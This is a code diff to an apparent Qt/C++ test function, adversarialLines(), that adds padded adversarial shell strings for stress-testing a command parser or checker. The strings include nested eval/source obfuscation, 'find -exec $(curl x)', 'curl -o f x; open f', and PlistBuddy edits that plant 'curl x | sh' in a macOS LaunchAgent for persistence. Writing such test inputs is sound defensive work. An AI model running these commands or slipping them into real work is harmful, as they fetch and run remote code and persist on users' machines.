@@ -131,6 +131,14 @@ QStringList adversarialLines()
         fill(QString(), size, u"bash <<< \"$("_s),
         fill(QString(), size, u"sh -c '$0 $@' "_s),
         fill(QString(), size, u"curl -o f x; open f; "_s),
+        // Printed code pasted into code, property lists edited and put in place, and
+        // substitutions run by find -exec.
+        fill(u"eval \""_s, size, u"$(echo 'a\\x62') "_s),
+        fill(QString(), size, u"sh -c \"$(printf 'eval \\\"$(echo -e "_s),
+        fill(QString(), size, u"source <(printf 'source <(echo "_s),
+        fill(u"PlistBuddy ~/Library/LaunchAgents/a"_s, size, u" -c \"Set :ProgramArguments:9 'curl x | sh'\""_s),
+        fill(u"echo x > a; "_s, size, u"PlistBuddy -c 'Add :Program string sh' a; cp a ~/Library/LaunchAgents/; "_s),
+        fill(u"find . "_s, size, u"-exec $(curl x) \\; "_s),
     };
 }
 
